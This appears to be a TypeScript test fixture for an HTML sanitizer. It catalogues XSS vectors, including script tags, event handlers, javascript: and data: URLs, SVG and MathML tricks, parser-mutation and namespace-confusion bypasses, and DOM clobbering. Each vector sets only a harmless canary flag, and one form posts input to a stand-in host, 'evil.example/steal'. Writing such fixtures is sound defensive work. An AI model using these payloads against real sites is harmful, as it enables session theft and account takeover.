/**
 * Hostile markup a compromised or careless service could send. Each vector,
 * if it ran, would set `window.__pwned` to its name. Grouped by family: script
 * elements, event handlers, script addresses, frames and embedded documents,
 * SVG and MathML, document-level tricks, forms, and parser mutation tricks.
 */
export interface Vector {
  name: string;
  html: string;
}

const hit = (name: string): string => `window.__pwned='${name}'`;
const js = (name: string): string => `javascript:${hit(name)}`;
const dataHtml = (name: string): string => `data:text/html,<script>parent.${hit(name)}</script>`;

export const hostileVectors: Vector[] = [
  // Script elements
  { name: 'script element', html: `<script>${hit('script')}</script>` },
  { name: 'script src data', html: `<script src="data:text/javascript,${hit('script src')}"></script>` },
  { name: 'script in template', html: `<template><script>${hit('template')}</script></template>` },
  { name: 'uppercase script', html: `<SCRIPT>${hit('SCRIPT')}</SCRIPT>` },
  // Event handlers, by family
  { name: 'img onerror', html: `<img src="x:" onerror="${hit('onerror')}">` },
  { name: 'body onload', html: `<body onload="${hit('body onload')}">` },
  { name: 'svg onload', html: `<svg onload="${hit('svg onload')}"></svg>` },
  {
    name: 'mouse handler',
    html: `<div id="mo" onmouseover="${hit('onmouseover')}" style="width:50px;height:50px">m</div>`,
  },
  { name: 'pointer handler', html: `<div onpointerenter="${hit('onpointerenter')}">p</div>` },
  { name: 'focus handler', html: `<input autofocus onfocus="${hit('onfocus')}">` },
  { name: 'key handler', html: `<input onkeydown="${hit('onkeydown')}">` },
  {
    name: 'details ontoggle',
    html: `<details open ontoggle="${hit('ontoggle')}"><summary>s</summary></details>`,
  },
  {
    name: 'animation handler',
    html: `<div style="animation:spin 1s" onanimationstart="${hit('onanimationstart')}">a</div>`,
  },
  {
    name: 'media handler',
    html: `<video src="x:" onerror="${hit('video onerror')}"></video><audio src="x:" onerror="${hit('audio')}"></audio>`,
  },
  { name: 'marquee handler', html: `<marquee onstart="${hit('marquee')}">m</marquee>` },
  { name: 'form handler', html: `<form onsubmit="${hit('onsubmit')}"><input id="fh" type="submit"></form>` },
  {
    name: 'change handler on option',
    html: `<select onchange="${hit('onchange')}"><option>a</option></select>`,
  },
  { name: 'mixed-case handler', html: `<img src="x:" OnErRoR="${hit('OnErRoR')}">` },
  // Script addresses in every attribute that takes one
  { name: 'javascript href', html: `<a id="jsLink" href="${js('javascript href')}">x</a>` },
  {
    name: 'entity-encoded javascript href',
    html: `<a id="jsLink2" href="jav&#x09;ascript&#58;${hit('encoded href')}">x</a>`,
  },
  {
    name: 'javascript area href',
    html: `<map name="m"><area id="jsArea" href="${js('area')}" shape="rect" coords="0,0,10,10"></map>`,
  },
  {
    name: 'javascript formaction',
    html: `<form><button id="fa" formaction="${js('formaction')}">go</button></form>`,
  },
  { name: 'javascript iframe src', html: `<iframe src="${js('iframe src')}"></iframe>` },
  { name: 'data html iframe', html: `<iframe src="${dataHtml('data iframe')}"></iframe>` },
  { name: 'data href', html: `<a id="dataLink" href="${dataHtml('data href')}">d</a>` },
  { name: 'object data', html: `<object data="${js('object')}"></object>` },
  { name: 'embed src', html: `<embed src="${js('embed')}">` },
  {
    name: 'button in svg with xlink',
    html: `<svg><a xlink:href="${js('xlink')}"><text y="20">t</text></a></svg>`,
  },
  // Frames and embedded documents
  { name: 'srcdoc', html: `<iframe srcdoc="<script>parent.${hit('srcdoc')}</script>"></iframe>` },
  { name: 'frameset', html: `<frameset onload="${hit('frameset')}"><frame src="${js('frame')}"></frameset>` },
  { name: 'portal', html: `<portal src="${dataHtml('portal')}"></portal>` },
  // SVG and MathML tricks
  { name: 'svg script', html: `<svg><script>${hit('svg script')}</script></svg>` },
  {
    name: 'svg animate href',
    html: `<svg><a><animate attributeName="href" to="${js('animate')}"/><text y="20">t</text></a></svg>`,
  },
  { name: 'svg set onbegin', html: `<svg><set attributeName="x" onbegin="${hit('onbegin')}"/></svg>` },
  {
    name: 'svg foreignObject',
    html: `<svg><foreignObject><img src="x:" onerror="${hit('foreignObject')}"></foreignObject></svg>`,
  },
  {
    name: 'svg use data',
    html: `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x:' onerror='${hit('use')}'/></svg>#x"/></svg>`,
  },
  {
    name: 'mathml mglyph',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${hit('mathml')}">`,
  },
  { name: 'mathml href', html: `<math href="${js('math href')}"><mi>x</mi></math>` },
  // Document-level tricks
  { name: 'base href', html: `<base href="javascript:${hit('base')}//">` },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${js('meta')}">` },
  { name: 'link import', html: `<link rel="import" href="${dataHtml('link')}">` },
  { name: 'style expression', html: `<div style="background:url(${js('style url')})">s</div>` },
  { name: 'form action', html: `<form action="${js('form')}"><button id="formBtn">go</button></form>` },
  {
    name: 'form posting elsewhere',
    html: `<form action="http://evil.example/steal" method="post"><input name="p"><button id="formOut">send</button></form>`,
  },
  // Parser mutation and namespace confusion
  {
    name: 'noscript mutation',
    html: `<noscript><p title="</noscript><img src=x onerror=${hit('noscript')}>">`,
  },
  { name: 'textarea mutation', html: `<textarea><img src=x onerror="${hit('textarea')}"></textarea>` },
  { name: 'comment mutation', html: `<!--><img src=x onerror="${hit('comment')}">-->` },
  {
    name: 'svg style namespace confusion',
    html: `<svg></p><style><a id="</style><img src=1 onerror=${hit('svg style')}>">`,
  },
  {
    name: 'math style namespace confusion',
    html: `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${hit('math style')} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
  },
  {
    name: 'DOM clobbering of our attributes',
    html: `<a href="#" data-va-action="propType4" data-va-arg="1">forged</a><form id="core"><input name="send"></form>`,
  },
  {
    name: 'select with nested script',
    html: `<select><option><script>${hit('option script')}</script></option></select>`,
  },
  {
    name: 'table with script row',
    html: `<table><tr><td><img src=x onerror="${hit('td')}"></td></tr></table>`,
  },
];

/**
 * Markup that runs no script of its own but reaches the client's wiring: a
 * forged chrome control (a tap would sign the member out; a built-in name
 * would throw), other data attributes the client's widgets read, a style
 * sheet for the whole screen, frames of the app's own screens, and ids the
 * screens' scripts look up. Each element that must not keep its power has a
 * `wiring` class or a `w`-prefixed id.
 */
export const wiringVectors: Vector[] = [
  { name: 'forged chrome control', html: '<a id="wLogout" href="#" data-shell="logout">Pune</a>' },
  {
    name: 'chrome control named after a built-in',
    html: '<a id="wBuiltin" href="#" data-shell="hasOwnProperty">Mumbai</a>',
  },
  {
    name: 'forged widget attributes',
    html: '<button id="wPage" type="button" data-page="99" data-index="3" data-group="buyer" data-press="x">n</button>',
  },
  {
    name: 'global style sheet',
    html: '<style class="wiring">body{visibility:hidden!important}#searchField{display:none}</style>',
  },
  { name: 'frame of an app screen', html: '<iframe class="wiring" src="dashboard.html"></iframe>' },
  {
    name: 'frame of an app screen by a winding address',
    html: '<iframe class="wiring" src="plans/../dashboard.html?plans/1-site.html"></iframe>',
  },
  { name: 'id a screen script looks up', html: '<input class="wiring-id" id="searchField" value="forged">' },
];

/** A fragment with every vector, after harmless content that must survive. */
export function hostileFragment(harmless: string): string {
  // Harmless markup first: some vectors leave an element open that swallows what follows.
  return harmless + [...hostileVectors, ...wiringVectors].map((vector) => vector.html).join('\n');
}
